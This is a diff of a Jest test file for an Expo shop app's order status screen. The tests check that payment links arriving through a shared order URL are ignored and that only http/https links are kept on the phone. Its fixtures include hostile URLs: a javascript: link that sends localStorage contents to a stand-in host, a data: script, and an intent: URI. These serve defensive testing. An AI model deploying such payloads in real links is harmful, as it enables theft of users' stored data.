@@ -1,7 +1,13 @@
 import Ionicons from '@expo/vector-icons/Ionicons';
+import AsyncStorage from '@react-native-async-storage/async-storage';
 import * as WebBrowser from 'expo-web-browser';
 import { act, fireEvent, renderRouter, screen, waitFor, within } from 'expo-router/testing-library';
 
+import {
+  keepPaymentLink,
+  PAYMENT_LINKS_KEY,
+  paymentLinkFor,
+} from '@/stores/payment-links';
 import { brand } from '@/widgets/brand';
 import { payOrder, setOrderStatus, type OrderStatus } from '../support/shop';
 import { freshPhone, placeGuestOrder, watchRequests } from './order-support';
@@ -15,10 +21,14 @@ afterEach(() => {
 
 type Placed = Awaited<ReturnType<typeof placeGuestOrder>>;
 
-function orderUrl(order: Placed, withPayment = true): string {
-  const query = new URLSearchParams({ token: order.token });
-  if (withPayment) query.set('paymentUrl', order.payment_url);
-  return `/order/${order.order_id}?${query.toString()}`;
+const orderUrl = (order: Placed): string =>
+  `/order/${order.order_id}?${new URLSearchParams({ token: order.token }).toString()}`;
+
+// What checkout does with its answer: the payment page is kept on the phone.
+async function placedHere(): Promise<Placed> {
+  const order = await placeGuestOrder();
+  await keepPaymentLink(order.order_id, order.payment_url);
+  return order;
 }
 
 function glyph() {
@@ -76,7 +86,7 @@ describe('order status screen', () => {
       hint: 'Ya está en tus manos. Gracias por pedirnos.',
     },
   ])('$state: "$headline"', async ({ state, headline, glyph: expected, buttons, hint }) => {
-    const order = await placeGuestOrder();
+    const order = await placedHere();
     if (state !== 'pending') await setOrderStatus(order.order_id, state);
     renderRouter('./routes', { initialUrl: orderUrl(order) });
     jest.useRealTimers();
@@ -101,9 +111,9 @@ describe('order status screen', () => {
     expect(screen.getByText(/^\$[\d.]+ COP$/)).toBeTruthy();
   });
 
-  it('from an order list (no payment link) an unpaid order offers no pay button', async () => {
+  it('an unpaid order placed on another phone (no payment page kept) offers no pay button', async () => {
     const order = await placeGuestOrder();
-    renderRouter('./routes', { initialUrl: orderUrl(order, false) });
+    renderRouter('./routes', { initialUrl: orderUrl(order) });
     jest.useRealTimers();
     expect(await screen.findByText('Esperando el pago')).toBeTruthy();
     expect(screen.queryByRole('button', { name: 'Pagar ahora' })).toBeNull();
@@ -176,7 +186,7 @@ describe('order status screen', () => {
   });
 
   it('"Pagar ahora" opens the payment page with the return link and reads the order when back', async () => {
-    const order = await placeGuestOrder();
+    const order = await placedHere();
     const session = jest.spyOn(WebBrowser, 'openAuthSessionAsync').mockImplementation(async () => {
       await payOrder(order.order_id, true);
       return { type: WebBrowser.WebBrowserResultType.DISMISS };
@@ -196,7 +206,7 @@ describe('order status screen', () => {
   });
 
   it('falls back to the plain browser when the auth session cannot open', async () => {
-    const order = await placeGuestOrder();
+    const order = await placedHere();
     jest.spyOn(WebBrowser, 'openAuthSessionAsync').mockRejectedValue(new Error('sin sesión'));
     const plain = jest
       .spyOn(WebBrowser, 'openBrowserAsync')
@@ -209,5 +219,69 @@ describe('order status screen', () => {
     await waitFor(() => expect(plain).toHaveBeenCalled());
     expect(plain).toHaveBeenCalledWith(order.payment_url);
     expect(await screen.findByRole('button', { name: 'Pagar ahora' })).toBeEnabled();
+  });
+
+  // Anyone can open the order link: a payment page in it is never offered nor opened.
+  it.each([
+    ['javascript:', 'javascript:fetch("https://otro.example/?t="+localStorage.getItem("k"))'],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['intent:', 'intent://pay#Intent;scheme=https;package=com.otro;end'],
+    ['a relative path', '/admin/login'],
+    ['http', 'http://otro.example/pagar'],
+    ['https', 'https://otro.example/pagar'],
+  ])('a payment page carried by the link (%s) shows no pay button', async (_case, address) => {
+    const order = await placeGuestOrder();
+    const opened = jest.spyOn(WebBrowser, 'openAuthSessionAsync');
+    const query = new URLSearchParams({ token: order.token, paymentUrl: address });
+    renderRouter('./routes', { initialUrl: `/order/${order.order_id}?${query.toString()}` });
+    jest.useRealTimers();
+    expect(await screen.findByText('Invitada de Prueba')).toBeTruthy();
+    expect(screen.queryByRole('button', { name: 'Pagar ahora' })).toBeNull();
+    expect(opened).not.toHaveBeenCalled();
+  });
+
+  it('the payment page kept on the phone is still offered after leaving the screen and coming back', async () => {
+    const order = await placedHere();
+    const first = renderRouter('./routes', { initialUrl: orderUrl(order) });
+    expect(await screen.findByRole('button', { name: 'Pagar ahora' }, SLOW)).toBeTruthy();
+    first.unmount();
+    renderRouter('./routes', { initialUrl: orderUrl(order) });
+    expect(await screen.findByRole('button', { name: 'Pagar ahora' }, SLOW)).toBeTruthy();
+  });
+
+  it('offers no pay button for an order it cannot read, even with a kept payment page', async () => {
+    const order = await placedHere();
+    renderRouter('./routes', { initialUrl: `/order/${order.order_id}?token=otro` });
+    expect(await screen.findByRole('alert', {}, SLOW)).toBeTruthy();
+    expect(screen.queryByRole('button', { name: 'Pagar ahora' })).toBeNull();
+  });
+
+  it('forgets the payment page once the order reads as paid', async () => {
+    const order = await placedHere();
+    await setOrderStatus(order.order_id, 'approved');
+    renderRouter('./routes', { initialUrl: orderUrl(order) });
+    expect(await screen.findByText('Por entregar', {}, SLOW)).toBeTruthy();
+    await waitFor(async () => expect(await paymentLinkFor(order.order_id)).toBeNull());
+  });
+});
+
+describe('payment pages kept on the phone', () => {
+  it.each([
+    ['javascript:', 'javascript:alert(1)', null],
+    ['data:', 'data:text/html,hola', null],
+    ['intent:', 'intent://pay#Intent;end', null],
+    ['a relative path', '/pagar/5', null],
+    ['http', 'http://127.0.0.1:8787/pagar/5', 'http://127.0.0.1:8787/pagar/5'],
+    ['https', 'https://pagos.example/pagar/5', 'https://pagos.example/pagar/5'],
+  ])('an answer with %s is kept only when it is a web address', async (_case, address, kept) => {
+    await keepPaymentLink(5, address);
+    expect(await paymentLinkFor(5)).toBe(kept);
+  });
+
+  it('a stored value that cannot be read counts as none', async () => {
+    await AsyncStorage.setItem(PAYMENT_LINKS_KEY, '{no es json');
+    expect(await paymentLinkFor(5)).toBeNull();
+    await keepPaymentLink(6, 'https://pagos.example/6');
+    expect(await paymentLinkFor(6)).toBe('https://pagos.example/6');
   });
 });
